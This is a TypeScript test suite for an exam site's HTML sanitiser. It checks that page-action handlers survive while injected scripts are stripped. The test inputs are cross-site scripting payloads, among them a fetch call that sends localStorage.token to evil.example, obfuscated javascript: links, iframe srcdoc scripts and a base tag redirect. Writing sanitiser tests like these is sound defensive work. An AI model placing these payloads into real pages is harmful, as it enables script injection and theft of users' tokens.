/*
 * Checks what site markup may keep before it is shown, at three points. isPageActionCall is tested
 * alone as the judge of inline handler code; whole screens go through clean(), which parses them
 * in a template and runs cleanScreen on the content; rich text is compared as strings. Many
 * samples hold code that would set __ran, but the tests look for that text or the attribute and do
 * not wait for it to run. sanitizerReady() is called before the tests.
 */
import { beforeAll, describe, expect, it } from 'vitest';
import { cleanScreen, richTextAtStart, sanitizeRichText, sanitizerReady } from './sanitize';
import { isPageActionCall } from './sanitize-policy';

beforeAll(() => sanitizerReady());

describe('page-action calls', () => {
  // The code is matched as text and not run. Arguments must be literals, so a sum or a nested call
  // fails, and the empty string fails because one statement is required. In the sample with
  // escaped quotes, alert(1) lies inside a single string literal, hence true. The constructor
  // sample has the shape of a page action and is refused by FORBIDDEN_NAMES alone.
  it.each([
    ['KX.plugins.exams.submitallandfinish()', true],
    ["KX.plugins.surveys.check_radio('q1','q1_2')", true],
    ['KX.plugins.learning.downloadContent(7, 503); return false;', true],
    ["event.stopPropagation(); KX.plugins.learning.show_mod_availableinfo('eyJ9'); return false", true],
    ['KX.barcodeScan(); return false;', true],
    ['return false', true],
    ['KX.plugins.learning.tab("it\'s")', true],
    ["fetch('//evil.example/?'+localStorage.token)", false],
    ['KX.plugins.exams.submitallandfinish(alert(1))', false],
    ["KX.plugins.x.y('a'); fetch('//evil')", false],
    ["KX.plugins.x.y('a' + document.cookie)", false],
    ["KX.plugins.x.y('a\\'); alert(1); (\\'')", true],
    ["KX.plugins.x.constructor('alert(1)')", false],
    ["KX.panels.html('center', '<script>alert(1)</script>')", false],
    ["KX.plugins.x.y('a')()", false],
    ['', false],
  ])('%s → %s', (code, allowed) => {
    expect(isPageActionCall(code)).toBe(allowed);
  });
});

/** a screen's markup as it is placed: parsed once, cleaned where it lies */
function clean(markup: string): DocumentFragment & { innerHTML: string } {
  // A template's content belongs to an inert document, so parsing the samples neither runs their
  // scripts nor loads their images.
  const template = document.createElement('template');
  template.innerHTML = markup;
  cleanScreen(template.content);
  // A fragment has no innerHTML of its own; this adds the cleaned markup as a plain string, taken
  // now, which does not follow later changes to the nodes.
  return Object.assign(template.content, { innerHTML: template.innerHTML });
}

describe('a screen of the site', () => {
  it('keeps the forms, buttons and page actions of an exam page, and its script in place', () => {
    const page =
      '<form id="responseform" action="#" onsubmit="return false"><input type="hidden" name="id" value="9">' +
      '<input type="radio" name="q1" id="q1_2" onclick="KX.plugins.surveys.check_radio(\'q1\',\'q1_2\')">' +
      '<div class="q"><script>window.pageScript = "<b>x</b>";</script></div>' +
      '<button type="button" onclick="KX.plugins.exams.submitallandfinish()" cmid="7">交卷</button></form>' +
      '<a href="#exams/">list</a><a class="scan" href="javascript:void(0)" onclick="KX.barcodeScan()">扫</a>' +
      '<a class="app" href="weixin://dl/chat">微信</a><video src="blob:http://x/1" x5-playsinline controls></video>';
    const shown = clean(page);
    expect(shown.querySelector('form')?.getAttribute('onsubmit')).toBe('return false');
    expect(shown.querySelector('input[type=hidden]')?.getAttribute('name')).toBe('id');
    expect(shown.querySelector('#q1_2')?.getAttribute('onclick')).toContain('check_radio');
    expect(shown.querySelector('button')?.getAttribute('onclick')).toBe(
      'KX.plugins.exams.submitallandfinish()',
    );
    expect(shown.querySelector('button')?.getAttribute('cmid')).toBe('7');
    expect(shown.querySelector('a')?.getAttribute('href')).toBe('#exams/');
    expect(shown.querySelector('a.scan')?.getAttribute('href')).toBe('javascript:void(0)');
    // Screens keep an app's own scheme such as weixin:, which ALLOWED_URI_REGEXP for rich text
    // does not admit.
    expect(shown.querySelector('a.app')?.getAttribute('href')).toBe('weixin://dl/chat');
    expect(shown.querySelector('video')?.hasAttribute('x5-playsinline')).toBe(true);
    expect(shown.querySelector('video')?.getAttribute('src')).toBe('blob:http://x/1');
    // a script whose text holds markup stays where it stood, its text unchanged
    expect(shown.querySelector('div.q > script')?.textContent).toBe('window.pageScript = "<b>x</b>";');
  });

  it.each([
    ['<img src="x" onerror="window.__ran=1">', 'img', 'onerror'],
    ['<svg><animate onbegin="window.__ran=1"></animate></svg>', 'animate', 'onbegin'],
    ['<div style="animation:a 1s" onanimationstart="window.__ran=1">x</div>', 'div', 'onanimationstart'],
    ['<input autofocus onfocus="window.__ran=1">', 'input', 'onfocus'],
    ['<body onload="window.__ran=1"><p>x</p></body>', 'p', 'onload'],
    // one after another: a removal must not let its neighbour slip by
    [
      '<img onerror="window.__ran=1" onload="window.__ran=2" src="x" onabort="window.__ran=3">',
      'img',
      'onload',
    ],
  ])('drops a handler that fires by itself: %s', (markup, tag, attribute) => {
    const shown = clean(markup);
    // The text check covers all handlers of a sample, where the attribute check below sees one: of
    // the three on the last img, only onload. It also carries the body sample, since the parser
    // drops a body tag inside a template and the p never had an onload.
    expect(shown.innerHTML).not.toContain('__ran');
    const element = shown.querySelector(tag);
    if (element) expect(element.hasAttribute(attribute)).toBe(false);
  });

  it.each([
    ['<a href="javascript:alert(1)">x</a>', 'a', 'href'],
    ['<a href=" JaVaScRiPt:alert(1)">x</a>', 'a', 'href'],
    ['<a href="javascript:void(0);fetch(\'//evil\')">x</a>', 'a', 'href'],
    ['<a href="java&#x09;script:alert(1)">x</a>', 'a', 'href'],
    ['<a href="vbscript:msgbox(1)">x</a>', 'a', 'href'],
    ['<a href="data:text/html,<script>alert(1)</script>">x</a>', 'a', 'href'],
    ['<form action="javascript:alert(1)"><button>x</button></form>', 'form', 'action'],
    ['<button formaction="javascript:alert(1)">x</button>', 'button', 'formaction'],
    ['<iframe srcdoc="<script>parent.__ran=1</script>"></iframe>', 'iframe', 'srcdoc'],
    ['<iframe src="javascript:alert(1)"></iframe>', 'iframe', 'src'],
  ])('drops an address that runs code: %s', (markup, tag, attribute) => {
    const shown = clean(markup);
    // A removed element counts as well as a removed attribute, hence the fallback to false.
    // Spelling must not matter: isScriptAddress strips spaces and control characters, such as the
    // tab in one sample, and ignores case when it compares the scheme.
    expect(shown.querySelector(tag)?.hasAttribute(attribute) ?? false).toBe(false);
  });

  it.each([
    '<base href="http://evil.example/">',
    '<meta http-equiv="refresh" content="0;url=http://evil.example/">',
    '<object data="x.swf"></object>',
    '<embed src="x.swf">',
    '<script src="javascript:alert(1)"></script>',
  ])('drops %s', (markup) => {
    // Only a script with a src is looked for, as the exam page test above expects an inline script
    // to stay.
    expect(clean(markup).querySelector('base, meta, object, embed, script[src]')).toBeNull();
  });

  it('cleans the content of a template too, which a site script may clone into the page', () => {
    const shown = clean(
      '<template id="t"><img src="x" onerror="window.__ran=1"><a href="javascript:x()">a</a></template>',
    );
    // querySelector on the outer fragment does not enter a template, so the check goes through its
    // content; the template itself has to survive for that.
    const content = shown.querySelector('template')!.content;
    expect(content.querySelector('img')?.hasAttribute('onerror')).toBe(false);
    expect(content.querySelector('a')?.hasAttribute('href')).toBe(false);
  });

  it('keeps the iframe of a report address and a plain text unchanged', () => {
    const shown = clean('<iframe class="reports-frame" src="http://r.example/report/"></iframe>');
    expect(shown.querySelector('iframe')?.getAttribute('src')).toBe('http://r.example/report/');
    expect(clean('安全 > 生产 &amp; 安全').textContent).toBe('安全 > 生产 & 安全');
  });
});

describe('rich text', () => {
  it.each([
    ['<p>课前<b>请</b>阅读</p>', '<p>课前<b>请</b>阅读</p>'],
    ['<img src="http://s/p.png" onerror="window.__ran=1">', '<img src="http://s/p.png">'],
    ['<script>window.__ran=1</script>', ''],
    [
      '<a href="javascript:void(0)" onclick="KX.plugins.a.b(1)">x</a>',
      '<a href="javascript:void(0)" onclick="KX.plugins.a.b(1)">x</a>',
    ],
    ['<a href="javascript:void(0);alert(1)">x</a>', '<a>x</a>'],
    ['<a href="geo:0,0?q=Main">x</a>', '<a href="geo:0,0?q=Main">x</a>'],
    ['<a href="http://s/doc" onclick="fetch(\'//evil\')">doc</a>', '<a href="http://s/doc">doc</a>'],
    ['只是文字', '只是文字'],
  ])('%s → %s', (markup, clean) => {
    // Whole strings are compared, so a lost tag or an extra attribute fails too. void(0) alone
    // passes NO_OP_ADDRESS and stays, while void(0);alert(1) does not and the link loses its href.
    expect(sanitizeRichText(markup)).toBe(clean);
  });

  it('before the sanitiser is here, is shown as its words alone', () => {
    expect(
      richTextAtStart('<p>课前<b>请</b>阅读<img src=x onerror="window.__ran=1"></p><script>x()</script>'),
    ).toBe('课前请阅读');
    // Decoded angle brackets come back as numeric references, so text that spelled a tag cannot
    // become one when the result is placed as markup.
    expect(richTextAtStart('<p>a &lt;b&gt; &amp; c</p>')).toBe('a &#60;b&#62; &#38; c');
  });

  it('gives an empty text for nothing', () => {
    expect(sanitizeRichText(null)).toBe('');
    expect(sanitizeRichText(undefined)).toBe('');
    // A number is turned into its text, while null and undefined give an empty string and not the
    // words for them.
    expect(sanitizeRichText(42)).toBe('42');
  });
});
